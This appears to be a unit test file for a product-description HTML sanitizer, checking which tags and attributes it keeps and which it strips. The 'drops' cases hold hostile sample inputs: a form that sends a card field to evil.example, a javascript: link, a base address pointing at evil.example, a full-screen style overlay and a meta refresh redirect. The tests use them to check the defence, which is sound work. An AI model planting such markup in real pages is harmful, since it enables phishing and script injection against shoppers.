// The markup a product description keeps and the markup it loses.
import { loadSanitizer } from './ProductDescription';

// Results are compared as exact strings, so a leftover attribute or a changed order fails a case
// just as a lost element does.
describe('description sanitizer', () => {
  // Each row covers one group of allowed tags, and the output has to equal the input. Picture
  // sizes stay as written, even 2000 by 1000, and the double blank in the preformatted text must
  // survive.
  it.each([
    ['headings and paragraphs', '<h1>A</h1><h3>B</h3><p>C<br>D</p>', '<h1>A</h1><h3>B</h3><p>C<br>D</p>'],
    ['lists', '<ul><li>a</li></ul><ol><li>b</li></ol>', '<ul><li>a</li></ul><ol><li>b</li></ol>'],
    [
      'emphasis',
      '<p><strong>a</strong> <em>b</em> <b>c</b> <i>d</i> <u>e</u></p>',
      '<p><strong>a</strong> <em>b</em> <b>c</b> <i>d</i> <u>e</u></p>',
    ],
    [
      'tables',
      '<table><thead><tr><th scope="col">Size</th></tr></thead><tbody><tr><td colspan="2">M</td></tr></tbody></table>',
      '<table><thead><tr><th scope="col">Size</th></tr></thead><tbody><tr><td colspan="2">M</td></tr></tbody></table>',
    ],
    [
      'pictures',
      '<img src="https://cdn.example/a.jpg" alt="Mug" width="2000" height="1000">',
      '<img src="https://cdn.example/a.jpg" alt="Mug" width="2000" height="1000">',
    ],
    [
      'web links',
      '<a href="https://shop.example/care" title="Care">Care guide</a>',
      '<a href="https://shop.example/care" title="Care">Care guide</a>',
    ],
    [
      'mail, phone and own links',
      '<a href="mailto:a@b.example">m</a><a href="tel:+100">t</a><a href="vanteloV3://custompage_1">o</a>',
      '<a href="mailto:a@b.example">m</a><a href="tel:+100">t</a><a href="vanteloV3://custompage_1">o</a>',
    ],
    ['preformatted text', '<pre>a  b</pre>', '<pre>a  b</pre>'],
  ])('keeps %s', async (_what, html, kept) => {
    // The sanitizer is handed over by a promise, so each case awaits it before use.
    const sanitize = await loadSanitizer();
    expect(sanitize(html)).toBe(kept);
  });

  // Content is lost in three ways. Some elements go with their text: the button in the form takes
  // "Send" with it, and without that rule the word would be left in the description. Others lose
  // only the tag, as the dialog that leaves "Notice". Elsewhere just an attribute goes: a script
  // address leaves a bare link element with its text. Inline style, class and id are removed even
  // from allowed elements, because they could cover the app or pick up its own styles.
  it.each([
    ['a style sheet, with its rules', '<p>x</p><style>header{display:none}</style>', '<p>x</p>'],
    ['a style sheet inside the text', '<div><style>body{background:red}</style>y</div>', '<div>y</div>'],
    ['inline style', '<div style="position:fixed;inset:0;z-index:99999">Win</div>', '<div>Win</div>'],
    [
      'inline style on a picture',
      '<img src="https://cdn.example/a.jpg" style="position:fixed">',
      '<img src="https://cdn.example/a.jpg">',
    ],
    ['class and id', '<p class="MuiAppBar-root" id="error-dialog-message">z</p>', '<p>z</p>'],
    [
      'a form and its controls',
      '<form action="https://evil.example/post" method="post"><input name="card"><button type="submit">Send</button></form>',
      '',
    ],
    [
      'a choice and a text area, with their text',
      '<select><option>A</option></select><textarea>typed</textarea><p>k</p>',
      '<p>k</p>',
    ],
    ['a dialog, keeping its text', '<dialog open>Notice</dialog>', 'Notice'],
    [
      'a link target and rel',
      '<a href="https://a.example" target="_top" rel="opener">a</a>',
      '<a href="https://a.example">a</a>',
    ],
    ['script addresses', '<a href="javascript:alert(1)">b</a>', '<a>b</a>'],
    ['a base address', '<base href="https://evil.example/"><p>b</p>', '<p>b</p>'],
    [
      'frames, objects and media',
      '<iframe src="https://x.example"></iframe><object data="x"></object><video src="v.mp4"></video><p>c</p>',
      '<p>c</p>',
    ],
    ['vector pictures', '<svg><rect width="9" height="9"></rect></svg><em>d</em>', '<em>d</em>'],
    ['data and aria attributes', '<p data-x="1" aria-hidden="true">e</p>', '<p>e</p>'],
    [
      'a meta refresh and a link element',
      '<meta http-equiv="refresh" content="0;url=https://x.example"><link rel="stylesheet" href="https://x.example/a.css"><p>f</p>',
      '<p>f</p>',
    ],
  ])('drops %s', async (_what, html, kept) => {
    const sanitize = await loadSanitizer();
    // The first column only names the case in the test title and is not used here.
    expect(sanitize(html)).toBe(kept);
  });
});
